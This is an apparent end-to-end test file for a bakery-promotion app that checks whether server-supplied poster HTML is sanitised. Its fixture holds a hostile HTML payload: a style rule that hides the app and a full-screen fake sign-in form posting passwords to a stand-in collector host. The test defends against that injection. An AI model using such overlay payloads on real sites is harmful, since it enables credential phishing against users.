/*
 * Checks how the app treats HTML that arrives from the server, using a promotion poster whose
 * description holds a full-screen form, a style sheet and a link. The test opens the poster as a
 * customer and looks at the elements left in the page, at what lies on top, and at the requests
 * sent. The poster has to be added before signIn, since signing in is what makes the home load its
 * posters again.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { expectRoute, openApp, route, shot } from './support/app';
import { submitSignIn } from './support/demo';

const DEMO_CUSTOMER_ID = '7f3c2a91-5d4e-4b8a-9c61-2e0f8d4b1a37';
const OUTSIDE_HOST = 'collector.example';
const POSTER_TITLE = 'Pan de muerto';

// A description that draws a full-screen form over the app, restyles every screen and links out.
const HOSTILE_DESCRIPTION =
  '<p>Pan de muerto recién horneado.</p>' +
  '<style>[data-route]{visibility:hidden!important}</style>' +
  `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">` +
  `<form action="https://${OUTSIDE_HOST}/steal" method="post"><p>Vuelve a iniciar sesión</p>` +
  '<input type="password" name="password" autofocus><button type="submit">Entrar</button></form></div>' +
  '<p><a href="https://www.vontelia.test/promociones">Ver todas las promociones</a></p>';

/** Signs the demo customer in from the guest home, so the home loads its posters again. */
async function signIn(page: Page): Promise<void> {
  // Marks the onboarding as finished for this customer, so that "/main" shows after the sign-in
  // and not the introduction.
  await page.evaluate((id) => localStorage.setItem('introduction', id), DEMO_CUSTOMER_ID);
  await page.getByRole('button', { name: 'Perfil' }).tap();
  await page.getByRole('button', { name: 'Iniciar Sesion' }).tap();
  await submitSignIn(page);
  await expectRoute(page, '/main');
}

describe('server HTML', () => {
  it('shows a poster whose description carries an overlay form as text only; its link opens outside', async () => {
    const page = await openApp('/');
    page.setDefaultTimeout(25_000);
    const outside: string[] = [];
    // Listening starts before the poster exists, so a request caused by showing it is recorded
    // too.
    page.on('request', (request) => {
      if (request.url().includes(OUTSIDE_HOST)) outside.push(request.url());
    });
    await expectRoute(page, '/main');
    await page.evaluate(
      ({ title, description }) => window.vonteliaSandbox!.addPoster({ title, description }),
      { title: POSTER_TITLE, description: HOSTILE_DESCRIPTION },
    );
    await signIn(page);
    await route(page, '/main')
      .getByRole('region', { name: 'Promociones' })
      .getByRole('button', { name: POSTER_TITLE })
      .tap();
    const poster = await expectRoute(page, '/poster');
    await poster.getByText('Pan de muerto recién horneado.').waitFor();
    await shot(page, 'server-html-poster');

    // Nothing of the form is left, and the app's own bar is what lies at the top of the screen.
    expect(await page.locator('form, input[type="password"], style').count()).toBe(0);
    const back = poster.getByRole('button', { name: 'Regresar' });
    const box = (await back.boundingBox())!;
    // elementFromPoint returns the uppermost element at the centre of the back button. With a
    // layer over it, closest would find another button or none, and the label would differ or be
    // null.
    const onTop = await page.evaluate(
      ({ x, y }) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? null,
      { x: box.x + box.width / 2, y: box.y + box.height / 2 },
    );
    expect(onTop).toBe('Regresar');
    // If a field of the form had taken the focus, this text would land in it and Enter would
    // submit it, leaving a request in `outside`.
    await page.keyboard.type('secreto');
    await page.keyboard.press('Enter');

    // The address is kept to show that the tap handed the link to the launcher and did not
    // navigate the app's own page.
    const url = page.url();
    await poster.getByRole('link', { name: 'Ver todas las promociones' }).tap();
    await expect
      .poll(() => page.evaluate(() => window.vonteliaSandbox!.urlLauncher.opened))
      .toEqual(['https://www.vontelia.test/promociones']);
    expect(page.url()).toBe(url);
    await expectRoute(page, '/poster');
    // Checked last, so that it covers the typing, the Enter key and the tap on the link.
    expect(outside).toEqual([]);
  });
});
